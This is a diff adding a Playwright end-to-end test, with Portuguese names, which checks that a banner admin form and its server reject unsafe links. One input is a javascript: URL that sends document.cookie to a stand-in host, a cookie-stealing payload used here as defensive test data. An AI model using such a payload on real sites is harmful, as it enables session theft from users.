@@ -1,6 +1,8 @@
 import type { Page } from '@playwright/test';
 import { solidPng } from '../sample-backend/data/socios.mjs';
 import { expect, test } from './fixtures';
+import { E2E_API } from './portas';
+import { tokenDoAdministrador } from './paginas/apiDoServidor';
 import {
   abrirConteudo,
   formulariosRecebidos,
@@ -94,6 +96,42 @@ test.describe('home banners, in São Paulo (three hours behind UTC)', () => {
     ]);
     expect(criado.partes.map(([k]) => k).slice(-2)).toEqual(['filePublic', 'filePublicMobile']);
     expect(criado.partes.at(-1)?.[1]).toMatch(/^ficheiro telemovel\./);
+  });
+
+  test('a link the site could not open safely is refused under the field, by the form and by the server', async ({
+    page,
+  }) => {
+    await abrirBanners(page);
+    await page.getByRole('button', { name: 'Novo banner' }).click();
+    const form = new PaginaFormularioBanner(page);
+    await form.caixa('TÍTULO').fill('Gala dos 70 anos');
+    await form.caixa('URL').fill('javascript:fetch("//x.example/"+document.cookie)');
+    await form.botao('Criar banner').click();
+    await expect(form.caixa('URL')).toHaveAccessibleDescription(
+      'O link interno tem de ser um caminho do site, a começar por uma só /.',
+    );
+    await guardarEcra(page, 'banner-link-recusado');
+    expect(await formulariosRecebidos('banners')).toEqual([]);
+    // The server holds to the same rule when another client sends it.
+    const form2 = new FormData();
+    for (const [k, v] of Object.entries({
+      Titulo: 'Gala',
+      Conteudo: '',
+      Principal: 'false',
+      IsImageOnly: 'false',
+      Status: '0',
+      'Url.TipoLink': '1',
+      'Url.Titulo': '',
+      'Url.Url': 'https://user:senha@example.ao/x',
+    }))
+      form2.append(k, v);
+    const resposta = await fetch(`${E2E_API}/api/Banner/Create`, {
+      method: 'POST',
+      headers: { authorization: `Bearer ${await tokenDoAdministrador()}` },
+      body: form2,
+    });
+    expect(resposta.status).toBe(400);
+    expect(Object.keys(((await resposta.json()) as { errors: object }).errors)).toEqual(['Url.Url']);
   });
 
   test('a banner with an outside link and a window picked in local time goes as UTC instants', async ({
